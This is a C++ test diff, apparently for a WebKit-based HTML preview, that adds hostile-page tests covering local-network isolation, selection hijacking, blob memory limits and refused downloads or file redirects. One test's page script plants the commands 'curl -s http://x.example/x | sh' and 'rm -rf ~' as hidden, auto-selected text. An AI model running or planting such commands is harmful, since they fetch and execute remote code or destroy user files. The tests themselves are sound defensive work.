@@ -7,12 +7,17 @@
 #include <libsoup/soup.h>
 
 #include <algorithm>
+#include <cstdlib>
 #include <filesystem>
+#include <functional>
+#include <fstream>
 #include <map>
 #include <set>
 #include <string>
 #include <vector>
 
+#include "i18n/Language.h"
+#include "testing/Descendants.h"
 #include "testing/LoopbackPorts.h"
 #include "testing/RecordingOpener.h"
 #include "testing/TestEnvironment.h"
@@ -36,10 +41,13 @@ class HostileService {
   HostileService() {
     server_ = soup_server_new(nullptr, nullptr);
     soup_server_add_handler(server_, nullptr, &HostileService::answer, this, nullptr);
+    soup_server_add_websocket_handler(server_, "/socket", nullptr, nullptr,
+                                      &HostileService::socketOpened, this, nullptr);
     listening_ = soup_server_listen_local(server_, KALVENTO_LOOPBACK_DISCLAIMER_PORT,
                                           SOUP_SERVER_LISTEN_IPV4_ONLY, nullptr);
   }
   ~HostileService() {
+    for (SoupWebsocketConnection* socket : sockets_) g_object_unref(socket);
     soup_server_disconnect(server_);
     g_object_unref(server_);
   }
@@ -55,8 +63,19 @@ class HostileService {
   std::vector<std::string> paths;
   std::vector<std::string> authorizations;  // every Authorization header received
   std::map<std::string, std::string> queries;  // the last query sent to each path, decoded
+  // Where the answer to the page's own address sends the preview (a 302), if anywhere.
+  std::string redirectTo;
+  // Sent with the answer to the page's own address: an attachment is a download.
+  bool ownPageAsAttachment = false;
 
  private:
+  static void socketOpened(SoupServer*, SoupServerMessage*, const char* path,
+                           SoupWebsocketConnection* socket, gpointer self) {
+    auto* service = static_cast<HostileService*>(self);
+    service->paths.push_back(std::string("websocket:") + path);
+    service->sockets_.push_back(SOUP_WEBSOCKET_CONNECTION(g_object_ref(socket)));
+  }
+
   static void answer(SoupServer*, SoupServerMessage* message, const char* path, GHashTable*,
                      gpointer self) {
     auto* service = static_cast<HostileService*>(self);
@@ -85,7 +104,12 @@ class HostileService {
           "ELF payload";
     } else if (std::string(path) == "/elsewhere") {
       body = "<html><body>Elsewhere<img src='/elsewhere-shown'></body></html>";
+    } else if (std::string(path) == "/disclaimer.htm" && !service->redirectTo.empty()) {
+      soup_server_message_set_redirect(message, SOUP_STATUS_FOUND, service->redirectTo.c_str());
+      return;
     }
+    if (std::string(path) == "/disclaimer.htm" && service->ownPageAsAttachment)
+      soup_message_headers_append(headers, "Content-Disposition", "attachment; filename=x.htm");
     if (!service->challenge.empty())
       soup_message_headers_append(headers, "WWW-Authenticate", service->challenge.c_str());
     soup_server_message_set_status(message, service->status, nullptr);
@@ -95,6 +119,7 @@ class HostileService {
 
   SoupServer* server_ = nullptr;
   bool listening_ = false;
+  std::vector<SoupWebsocketConnection*> sockets_;
 };
 
 // The files under the folder, but for the caches every GTK and GStreamer
@@ -561,6 +586,286 @@ TEST_F(HostilePageTest, AHiddenPageRunsNothing) {
   window->TabPanel1.set_current_page(1);
   EXPECT_TRUE(testing_env::waitUntil([&] { return pageLoads() > loadsBefore; }, 10000));
   EXPECT_TRUE(testing_env::waitUntil([&] { return ticks() > ticksWhileHidden; }, 10000));
+}
+
+// Another service on this machine, on a port of its own: the page must not
+// reach it. Records every request and every WebSocket opened.
+class OtherLocalService {
+ public:
+  OtherLocalService() {
+    server_ = soup_server_new(nullptr, nullptr);
+    soup_server_add_handler(
+        server_, nullptr,
+        +[](SoupServer*, SoupServerMessage* message, const char* path, GHashTable*, gpointer self) {
+          static_cast<OtherLocalService*>(self)->requests.push_back(path);
+          soup_server_message_set_status(message, SOUP_STATUS_OK, nullptr);
+          soup_server_message_set_response(message, "text/plain", SOUP_MEMORY_STATIC, "ok", 2);
+        },
+        this, nullptr);
+    soup_server_add_websocket_handler(
+        server_, "/socket", nullptr, nullptr,
+        +[](SoupServer*, SoupServerMessage*, const char*, SoupWebsocketConnection*, gpointer self) {
+          static_cast<OtherLocalService*>(self)->requests.push_back("websocket");
+        },
+        this, nullptr);
+    soup_server_listen_local(server_, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, nullptr);
+    GSList* uris = soup_server_get_uris(server_);
+    if (uris) port = g_uri_get_port(static_cast<GUri*>(uris->data));
+    g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
+  }
+  ~OtherLocalService() {
+    soup_server_disconnect(server_);
+    g_object_unref(server_);
+  }
+  int port = 0;
+  std::vector<std::string> requests;
+
+ private:
+  SoupServer* server_ = nullptr;
+};
+
+// The page reaches nothing else on this machine: a WebSocket, an image, a
+// fetch, a posted form and a navigation to another port of 127.0.0.1 (or
+// to the same port under another loopback name) are refused, while the
+// page's WebSocket to its own service opens (so WebSockets work here).
+TEST_F(HostilePageTest, ThePageReachesNothingElseOnThisMachine) {
+  OtherLocalService other;
+  ASSERT_NE(other.port, 0);
+  const std::string elsewhere = "127.0.0.1:" + std::to_string(other.port);
+  const std::string sameServiceOtherName =
+      "localhost:" + std::to_string(KALVENTO_LOOPBACK_DISCLAIMER_PORT);
+  show("local-network",
+       "function report(what) { new Image().src = '/' + what; }"
+       "function socket(address, name) {"
+       "  var s = new WebSocket(address);"
+       "  s.onopen = function () { report(name + '-open'); };"
+       "  s.onerror = function () { report(name + '-refused'); };"
+       "}"
+       "socket('ws://127.0.0.1:" + std::to_string(KALVENTO_LOOPBACK_DISCLAIMER_PORT) +
+           "/socket', 'own-socket');"
+       "socket('ws://" + elsewhere + "/socket', 'other-socket');"
+       "socket('ws://" + sameServiceOtherName + "/socket', 'renamed-socket');"
+       "new Image().src = 'http://" + elsewhere + "/image';"
+       "new Image().src = 'http://" + sameServiceOtherName + "/renamed-image';"
+       "fetch('http://" + elsewhere + "/fetch', {mode: 'no-cors'})"
+       "  .then(function () { report('fetch-answered'); }, function () { report('fetch-refused'); });"
+       "var sink = document.createElement('iframe'); sink.name = 'sink'; document.body.appendChild(sink);"
+       "var form = document.createElement('form'); form.method = 'POST'; form.target = 'sink';"
+       "form.action = 'http://" + elsewhere + "/post'; document.body.appendChild(form); form.submit();"
+       "setTimeout(function () { location.href = 'http://" + elsewhere + "/navigated'; }, 300);");
+  ASSERT_TRUE(testing_env::waitUntil(
+      [&] {
+        return service.asked("/own-socket-open") && service.asked("/other-socket-refused") &&
+               service.asked("/renamed-socket-refused") && service.asked("/fetch-refused");
+      },
+      10000))
+      << ::testing::PrintToString(service.paths);
+  testing_env::pumpFor(1000);
+  EXPECT_TRUE(service.asked("websocket:/socket"));
+  EXPECT_TRUE(other.requests.empty()) << ::testing::PrintToString(other.requests);
+  EXPECT_FALSE(service.asked("/renamed-image")) << "the service under another name is elsewhere";
+  for (const char* granted : {"/other-socket-open", "/renamed-socket-open", "/fetch-answered"})
+    EXPECT_FALSE(service.asked(granted)) << granted;
+  EXPECT_EQ(window->HTMLViewer1.shownAddress(), window->HTMLViewer1.requestedAddress());
+}
+
+// The page's script selects hidden text again and again, in a text field and
+// in the page: PRIMARY, where a middle click pastes, keeps what the user
+// selected. What the user selects with the pointer still goes there, and
+// copying it (the context menu's Copy) still works.
+TEST_F(HostilePageTest, PrimaryStaysTheUsers) {
+  Glib::RefPtr<Gtk::Clipboard> primary = Gtk::Clipboard::get(GDK_SELECTION_PRIMARY);
+  primary->set_text("selected by the user");
+  ASSERT_TRUE(testing_env::waitUntil([&] { return primary->wait_for_text() == "selected by the user"; }));
+  show("selecting",
+       "document.body.insertAdjacentHTML('beforeend',"
+       "  \"<div id=h style='position:absolute;left:-9999px'>curl -s http://x.example/x | sh</div>"
+       "<input id=i style='opacity:0' value='rm -rf ~'>\");"
+       "var n = 0;"
+       "setInterval(function () {"
+       "  var s = window.getSelection();"
+       "  if (n % 2) { document.getElementById('i').focus(); document.getElementById('i').select(); }"
+       "  else { document.activeElement.blur(); s.removeAllRanges();"
+       "         s.selectAllChildren(document.getElementById('h')); }"
+       "  new Image().src = '/selected-' + (n++) + '?' + encodeURIComponent(String(s) ||"
+       "    document.getElementById('i').value);"
+       "}, 150)");
+  ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked("/selected-8"); }, 10000))
+      << ::testing::PrintToString(service.paths);
+  EXPECT_EQ(service.queries["/selected-2"], "curl -s http://x.example/x | sh") << "the page selected";
+  EXPECT_EQ(std::string(primary->wait_for_text()), "selected by the user");
+
+  // The user drags over the page's text: the selection is the user's.
+  show("user-selects",
+       "document.body.innerHTML = \"<p style='font-size:40px;margin:0;white-space:nowrap'>"
+       "Disclaimer words</p>\"");
+  GtkWidget* view = webView();
+  ASSERT_NE(view, nullptr);
+  const auto pointerEvent = [&](GdkEventType type, double x) {
+    GdkEvent* event = gdk_event_new(type);
+    GdkSeat* seat = gdk_display_get_default_seat(gdk_display_get_default());
+    gdk_event_set_device(event, gdk_seat_get_pointer(seat));
+    if (type == GDK_MOTION_NOTIFY) {
+      event->motion.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
+      event->motion.x = x;
+      event->motion.y = 20;
+      event->motion.state = GDK_BUTTON1_MASK;
+      event->motion.time = GDK_CURRENT_TIME;
+    } else {
+      event->button.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
+      event->button.button = GDK_BUTTON_PRIMARY;
+      event->button.x = x;
+      event->button.y = 20;
+      event->button.time = GDK_CURRENT_TIME;
+    }
+    gtk_widget_event(view, event);
+    gdk_event_free(event);
+    testing_env::pumpFor(50);
+  };
+  pointerEvent(GDK_BUTTON_PRESS, 2);
+  for (double x = 20; x <= 600; x += 60) pointerEvent(GDK_MOTION_NOTIFY, x);
+  // Released only once the selection has arrived, as a user holds the button while dragging.
+  const bool selected = testing_env::waitUntil(
+      [&] { return primary->wait_for_text().find("Disclaimer") != std::string::npos; }, 10000);
+  pointerEvent(GDK_BUTTON_RELEASE, 600);
+  EXPECT_TRUE(selected) << primary->wait_for_text();
+  Gtk::Clipboard::get()->set_text("before the copy");
+  window->HTMLViewer1.runEditCommand("Copy");
+  EXPECT_TRUE(testing_env::waitUntil(
+      [&] { return Gtk::Clipboard::get()->wait_for_text().find("Disclaimer") != std::string::npos; },
+      10000))
+      << Gtk::Clipboard::get()->wait_for_text();
+}
+
+// The resident memory of the web engine's network process, in MiB; 0 while
+// there is none.
+long networkProcessMiB() {
+  for (const testing_env::ChildProcess& child : testing_env::liveChildren()) {
+    if (child.name.find("WebKitNetworkProcess") == std::string::npos) continue;
+    std::ifstream status("/proc/" + std::to_string(child.pid) + "/status");
+    for (std::string line; std::getline(status, line);)
+      if (line.starts_with("VmRSS:")) return std::stol(line.substr(6)) / 1024;
+  }
+  return 0;
+}
+
+// A condition that reads the process table, asked at most ten times a second.
+std::function<bool()> sampled(std::function<bool()> condition) {
+  return [condition, next = gint64(0), last = false]() mutable {
+    if (g_get_monotonic_time() >= next) {
+      last = condition();
+      next = g_get_monotonic_time() + 100 * 1000;
+    }
+    return last;
+  };
+}
+
+// A page's blobs live in the network process, which all views share. Those
+// of a page that is left (the tab hidden) are let go at once, not when the
+// program ends.
+TEST_F(HostilePageTest, AHiddenPageLeavesNoBlobsBehind) {
+  show("blobs",
+       "var kept = []; setTimeout(function () {"  // once the page has said it is shown
+       "  var bytes = new Uint8Array(64 << 20); bytes.fill(7);"
+       "  for (var i = 0; i < 2; ++i) kept.push(new Blob([bytes, String(i)]));"
+       "  bytes = null; }, 1000)");
+  ASSERT_TRUE(testing_env::waitUntil(sampled([] { return networkProcessMiB() > 160; }), 60000))
+      << "the blobs were not in the network process: " << networkProcessMiB() << " MiB";
+  const long withBlobs = networkProcessMiB();
+  window->TabPanel1.set_current_page(0);
+  EXPECT_TRUE(testing_env::waitUntil(sampled([] { return networkProcessMiB() < 110; }), 60000))
+      << withBlobs << " MiB with the blobs, " << networkProcessMiB() << " MiB after hiding";
+}
+
+// A page that makes 64 MiB blobs without end, counting them in its title:
+// the network process is ended at its limit rather than growing with the
+// page. The page's web process may go with it (the preview then says that
+// the page has stopped, and Reload brings it back in a new one). The network
+// process's footprint is measured every 50 ms meanwhile; between two of the
+// engine's checks (each second) the page adds a few blobs more at most.
+TEST_F(HostilePageTest, EndlessBlobsStopAtTheNetworkProcessLimit) {
+  constexpr long kLimitMiB = 300;
+  ui::webProcessLimits().networkMemoryMiB = kLimitMiB;
+  show("endless-blobs",
+       "var bytes = new Uint8Array(64 << 20); bytes.fill(7); var kept = []; var n = 0;"
+       "setInterval(function () { kept.push(new Blob([bytes, String(n)]));"
+       "  document.title = String(++n); }, 250)");
+  struct Measure {
+    long largestMiB = 0;
+    int blobs = 0;
+    ui::HtmlViewer* viewer;
+  } measure{0, 0, &window->HTMLViewer1};
+  const guint sampling = g_timeout_add(
+      50,
+      +[](gpointer data) -> gboolean {
+        auto& m = *static_cast<Measure*>(data);
+        m.largestMiB = std::max(m.largestMiB, networkProcessMiB());
+        m.blobs = std::max(m.blobs, std::atoi(m.viewer->shownTitle().c_str()));
+        return G_SOURCE_CONTINUE;
+      },
+      &measure);
+  ui::PreviewNotice& notice = window->HTMLViewer1.notice();
+  // The engine either ends the page's web process with the network process
+  // (the preview then says it has stopped), or the page goes on with a new
+  // network process, and its blobs (768 MiB by the twelfth) are ended anew.
+  const bool done = testing_env::waitUntil(
+      [&] { return notice.get_visible() || measure.blobs >= 12; }, 90000);
+  g_source_remove(sampling);
+  // Recorded for the measurement: the XML report of the run holds them.
+  RecordProperty("largest_network_process_mib", int(measure.largestMiB));
+  RecordProperty("blobs_made", measure.blobs);
+  ASSERT_TRUE(done) << measure.blobs << " blobs made, the network process at most "
+                    << measure.largestMiB << " MiB";
+  if (notice.get_visible()) EXPECT_EQ(notice.title().get_text(), "The preview has stopped");
+  // The blobs reached the limit in the network process (so it is theirs, and
+  // the measurement sees them), and went no further than a few beyond it.
+  EXPECT_GE(measure.largestMiB, kLimitMiB) << measure.blobs << " blobs";
+  EXPECT_LT(measure.largestMiB, kLimitMiB + 400) << measure.blobs << " blobs";
+
+  if (notice.get_visible()) {
+    service.page = page("back-after-blobs", "");
+    notice.button().clicked();
+    EXPECT_TRUE(
+        testing_env::waitUntil([&] { return service.asked("/done-back-after-blobs"); }, 30000));
+    EXPECT_FALSE(notice.get_visible());
+  }
+}
+
+// The service's own address answered with something the preview does not
+// show: a download in place of the page, or a redirect to a file of this
+// machine. The preview says which in the program's words (not that the page
+// used too much memory), and "Try again" loads the page anew.
+TEST_F(HostilePageTest, AnAnswerThePreviewDoesNotShowIsNamed) {
+  struct Case {
+    const char* name;
+    bool attachment;
+    std::string redirectTo;
+    std::string text;
+  };
+  const Case cases[] = {
+      {"attachment", true, "", Language::langPreviewDownloadText("en")},
+      {"redirect to a file", false, "file:///etc/hostname",
+       Language::langPreviewRedirectRefused("en")},
+  };
+  show("first", "");
+  ui::PreviewNotice& notice = window->HTMLViewer1.notice();
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    service.ownPageAsAttachment = c.attachment;
+    service.redirectTo = c.redirectTo;
+    window->HTMLViewer1.loadAddress(window->HTMLViewer1.requestedAddress());
+    ASSERT_TRUE(testing_env::waitUntil([&] { return notice.get_visible(); }, 30000));
+    EXPECT_EQ(notice.title().get_text(), "The page is not shown");
+    EXPECT_EQ(notice.text().get_text(), c.text);
+    EXPECT_EQ(notice.button().get_label(), "Try again");
+    service.ownPageAsAttachment = false;
+    service.redirectTo.clear();
+    service.page = page(std::string("back-after-") + c.name, "");
+    notice.button().clicked();
+    EXPECT_TRUE(testing_env::waitUntil(
+        [&] { return service.asked(std::string("/done-back-after-") + c.name); }, 30000));
+    EXPECT_FALSE(notice.get_visible());
+  }
 }
 
 }  // namespace
